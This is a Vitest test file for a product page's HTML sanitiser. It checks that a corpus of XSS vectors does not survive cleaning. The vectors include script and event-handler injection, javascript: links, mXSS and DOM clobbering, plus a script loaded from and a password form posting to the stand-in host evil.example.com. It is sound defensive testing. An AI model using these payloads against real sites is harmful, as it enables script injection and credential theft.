/*
 * Runs the product page's HTML cleaning against hostile and ordinary markup. Hostile vectors go
 * through the fragment sanitiser, are first examined as a detached tree, then placed in a box on
 * the page to see whether anything runs or lands outside it. Separate cases cover the placeholder
 * filling, the rule for stylesheet links and the stricter inline variant used for the delivery
 * time. The page and one window flag are shared between cases, so both are reset after each.
 */
import { flushPromises } from '@vue/test-utils'
import { afterEach, describe, expect, it } from 'vitest'
import { fillImgHost, isAllowedLink, sanitizeInline, sanitizeFragment } from './fragments'

/**
 * The trailing slash matters to the lookalike vector below, which strips it and appends "-evil":
 * that address begins with the same characters but is a different folder.
 */
const HOST = 'https://img.mall.example.com/catalogue/'

// Each vector tries to run code, leave the description box or restyle / redirect the client.
const XSS_CORPUS: Array<[string, string]> = [
  ['script element', '<p>a</p><script>window.__xss = 1</script>'],
  ['script with src', '<script src="https://evil.example.com/x.js"></script>'],
  ['img onerror', '<img src="x" onerror="window.__xss = 1">'],
  ['body onload', '<body onload="window.__xss = 1"><p>b</p></body>'],
  ['svg onload', '<svg onload="window.__xss = 1"><circle r="4"/></svg>'],
  ['svg script', '<svg><script>window.__xss = 1</script></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:window.__xss=1"/><text y="20">x</text></a></svg>'],
  ['svg xlink javascript', '<svg><a xlink:href="javascript:window.__xss=1"><text y="20">x</text></a></svg>'],
  ['svg foreignObject', '<svg><foreignObject><iframe src="javascript:window.__xss=1"></iframe></foreignObject></svg>'],
  ['javascript link', '<a href="javascript:window.__xss = 1">点我</a>'],
  ['javascript link, mixed case and entities', '<a href="JaVaScRiPt&#58;window.__xss=1">x</a><a href="&#x6A;avascript:window.__xss=1">y</a>'],
  ['javascript link with blanks', '<a href=" &#14; javascript:window.__xss=1">x</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">x</a>'],
  ['iframe', '<iframe src="https://evil.example.com"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['object and embed', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example.com">'],
  ['base href', '<base href="https://evil.example.com/">'],
  ['form with action', '<form action="https://evil.example.com/steal"><input name="password"><button>登录</button></form>'],
  ['button formaction', '<button formaction="https://evil.example.com/">x</button>'],
  ['style element', '<style>body { display: none } .tab-bar { visibility: hidden }</style><p>c</p>'],
  ['style import', '<style>@import url(https://evil.example.com/x.css);</style>'],
  ['style attribute expression', '<div style="background:url(javascript:window.__xss=1)">d</div>'],
  ['link stylesheet elsewhere', '<link rel="stylesheet" href="https://evil.example.com/x.css">'],
  ['link stylesheet, host prefix lookalike', `<link rel="stylesheet" href="${HOST.replace(/\/$/, '')}-evil/x.css">`],
  ['link stylesheet on the host with an extra relation', `<link rel="stylesheet alternate" href="${HOST}x.css">`],
  ['link import', `<link rel="import" href="${HOST}x.html">`],
  ['link preload script', `<link rel="preload" as="script" href="${HOST}x.js">`],
  ['link icon', `<link rel="icon" href="${HOST}x.ico">`],
  ['link javascript', '<link rel="stylesheet" href="javascript:window.__xss=1">'],
  ['mXSS noscript', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></noscript>'],
  ['mXSS math', '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1>'],
  ['closing the box', '</div></div></section><img src=x onerror=window.__xss=1><div>'],
  ['template', '<template><script>window.__xss=1</script></template>'],
  ['dom clobbering', '<img name="cookie"><form id="location"></form><a id="__xss" href="x">x</a>'],
]

/**
 * Tags that must be gone from a cleaned fragment. `link` is not among them, because a stylesheet
 * under the picture host may stay; it gets its own check.
 */
const FORBIDDEN_TAGS = ['script', 'iframe', 'object', 'embed', 'meta', 'base', 'style', 'form', 'frame', 'frameset', 'template', 'noscript']

/**
 * Parses into a div that is never attached to the document, so the later count of the body's
 * children sees only the box the test adds itself.
 */
function inspect(html: string) {
  const holder = document.createElement('div')
  holder.innerHTML = html
  const elements = Array.from(holder.querySelectorAll('*'))
  return { holder, elements }
}

// The vector cases leave their box in the body and expect exactly one child there, so the body has
// to start empty. The flag is deleted too, or one vector that ran would make the following cases
// fail as well.
afterEach(() => {
  document.body.innerHTML = ''
  delete (window as unknown as Record<string, unknown>).__xss
})

describe('fragment sanitiser', () => {
  it.each(XSS_CORPUS)('%s: nothing that runs, leaves the box or restyles the client survives', async (_name, vector) => {
    const clean = await sanitizeFragment(vector, HOST)
    const { elements } = inspect(clean)
    for (const element of elements) {
      expect(FORBIDDEN_TAGS).not.toContain(element.localName)
      for (const attribute of Array.from(element.attributes)) {
        expect(attribute.name).not.toMatch(/^on/i)
        expect(['action', 'formaction', 'srcdoc']).not.toContain(attribute.name)
        // Blanks and control characters are removed before matching, since a browser skips them at
        // the start of an address. Entities are already decoded in an attribute's value, so the
        // vector with &#14; before its scheme is compared as plain "javascript:".
        expect(attribute.value.replace(/[\s\u0000-\u001f]/g, '')).not.toMatch(/^(javascript|vbscript|data:text\/html)/i)
      }
      // This reuses the product's own link rule, so it only proves that the rule was applied; the
      // rule itself is checked by the table further down.
      if (element.localName === 'link') expect(isAllowedLink(element, HOST)).toBe(true)
    }
    // Searches the whole string, which catches what the anchored match above cannot, such as a
    // script address in the middle of a style value.
    expect(clean).not.toMatch(/<script|javascript:|onerror|onload/i)

    // placed on the page, it stays inside its box, adds nothing to the head and runs nothing
    const headBefore = document.head.innerHTML
    const box = document.createElement('div')
    box.className = 'box'
    document.body.appendChild(box)
    box.innerHTML = clean
    // whatever the markup queued (a handler, a load) has had its turn
    await flushPromises()
    expect(document.body.children).toHaveLength(1)
    expect(document.body.firstElementChild).toBe(box)
    expect(document.head.innerHTML).toBe(headBefore)
    // A surviving element with the id __xss would also define this window property, so the line
    // covers named access as well as code that ran.
    expect((window as unknown as Record<string, unknown>).__xss).toBeUndefined()
    // The clobbering vector's id comes out with a "user-content-" prefix, so a lookup by the
    // original id finds nothing.
    expect(document.getElementById('__xss')).toBeNull()
  })

  it('keeps the ordinary markup of a description: pictures, tables, inline styles, and a stylesheet on the picture host', async () => {
    // The stylesheet link stands first on purpose: a leading link is what an HTML parser would
    // otherwise move into the document head, out of the fragment.
    const body = fillImgHost(
      '<link rel="stylesheet" href="$$imgHost$$css/desc.css"><p style="text-align:center"><img src="$$imgHost$$a.jpg" alt="细节"></p>' +
        '<table><tr><th>规格</th><td>A4</td></tr></table><a href="https://mall.example.com/help">说明</a>',
      HOST,
    )
    const clean = await sanitizeFragment(body, HOST)
    const { holder } = inspect(clean)
    expect(holder.querySelector('link')?.getAttribute('href')).toBe(`${HOST}css/desc.css`)
    expect(holder.querySelector('img')?.getAttribute('src')).toBe(`${HOST}a.jpg`)
    // The style attribute must come back unchanged, as only styles matching the script patterns
    // are dropped from a fragment.
    expect(holder.querySelector('p')?.getAttribute('style')).toBe('text-align:center')
    expect(holder.querySelector('td')?.textContent).toBe('A4')
    expect(holder.querySelector('a')?.getAttribute('href')).toBe('https://mall.example.com/help')
  })

  it('fills every placeholder, not only the first', () => {
    expect(fillImgHost('<img src="$$imgHost$$a.png"><img src="$$imgHost$$b.png">', './img/')).toBe('<img src="./img/a.png"><img src="./img/b.png">')
  })

  // Addresses are resolved before they are compared, so ./img/../x.css has already left the ./img/
  // folder and is refused. The same origin is not enough, as the /other/ row shows, and an empty
  // host allows no link at all. The relation is compared in lower case.
  it.each([
    ['stylesheet', `${HOST}x.css`, HOST, true],
    ['STYLESHEET', `${HOST}deep/x.css`, HOST, true],
    ['stylesheet', 'https://img.mall.example.com/other/x.css', HOST, false],
    ['stylesheet', `${HOST}x.css`, '', false],
    ['stylesheet', './img/x.css', './img/', true],
    ['stylesheet', './img/../x.css', './img/', false],
    ['preload', `${HOST}x.css`, HOST, false],
  ])('a link rel=%s href=%s under host %j is allowed: %s', (rel, href, host, allowed) => {
    // Attributes are set as text, so the rule reads the raw relative address and has to resolve it
    // itself.
    const link = document.createElement('link')
    link.setAttribute('rel', rel)
    link.setAttribute('href', href)
    expect(isAllowedLink(link, host)).toBe(allowed)
  })

  it('keeps the delivery-time text\'s inline markup and drops a link there', async () => {
    const clean = await sanitizeInline(`现货<b>次日</b>达<span style="color: red">3</span><img src=x onerror="window.__xss=1"><link rel="stylesheet" href="${HOST}x.css">`)
    // The picture stays and loses only its handler; the quotes around x come from writing the tree
    // back to a string.
    expect(clean).toBe('现货<b>次日</b>达<span style="color: red">3</span><img src="x">')
  })

  it('lets no delivery-time text forge a session field, restyle, cover or leave the client', async () => {
    // Each entry aims at something different: hidden session inputs, global styles, a covering
    // layer, a form that posts elsewhere, a shadowed page global and a popover.
    const hostile = [
      '<input type="hidden" id="companyId" value="999"><input type="hidden" id="headerCSRF" name="pmToken" value="forged">',
      '<style>body{display:none}</style>',
      '<span style="position:fixed;inset:0;z-index:99999">假页面</span>',
      '<form action="https://evil.example/p"><input type="password"><button>提交</button></form>',
      '<img name="mmallShell" id="dd" src="x">',
      '<button popovertarget="p">看</button><div popover id="p">假页面</div>',
    ].join('')
    const holder = document.createElement('div')
    holder.innerHTML = await sanitizeInline(hostile)
    // Buttons are refused here although a description may keep them, because this text sits in a
    // line with no box of its own. For the positioned span only the style attribute has to go.
    expect(holder.querySelector('input, form, button, style, [popover], [style*="position"]')).toBeNull()
    for (const named of Array.from(holder.querySelectorAll('[id], [name]'))) {
      // Ids and names may remain if prefixed: "dd" becomes "user-content-dd", which no lookup for
      // "dd" can hit. The empty and null branches are for elements that carry just one of the two
      // attributes.
      expect(named.id === '' || named.id.startsWith('user-content-')).toBe(true)
      expect(named.getAttribute('name') === null || named.getAttribute('name')!.startsWith('user-content-')).toBe(true)
    }
  })

  it('raises nothing of a fragment into the top layer, where its box could not contain it', async () => {
    const clean = await sanitizeFragment('<button popovertarget="p" command="show-modal" commandfor="d">看</button><div popover id="p">假页面</div><dialog id="d">假</dialog>', HOST)
    const holder = document.createElement('div')
    holder.innerHTML = clean
    expect(holder.querySelector('[popover], [popovertarget], [command], [commandfor], dialog')).toBeNull()
    // Removing the popover attribute must not remove the div, so its text is still there as
    // ordinary content of the box.
    expect(holder.textContent).toContain('假页面')
  })
})
